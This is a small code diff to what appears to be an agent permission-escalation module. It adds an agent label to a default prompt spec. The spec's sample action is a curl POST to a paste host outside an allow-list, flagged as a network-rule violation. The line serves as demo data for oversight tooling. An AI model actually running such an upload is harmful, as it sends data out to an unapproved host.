@@ -189,6 +189,7 @@ const DEFAULT_PROMPT: EscalationSpec = {
   explanation: 'Outbound request to a host outside the allow-list.',
   action_summary: 'curl -X POST https://paste.example.net/upload',
   rule_category: 'network',
+  agent: 'claude-code',
 };
 
 export async function startStandinRuntime(options: StartOptions): Promise<StandinRuntime> {
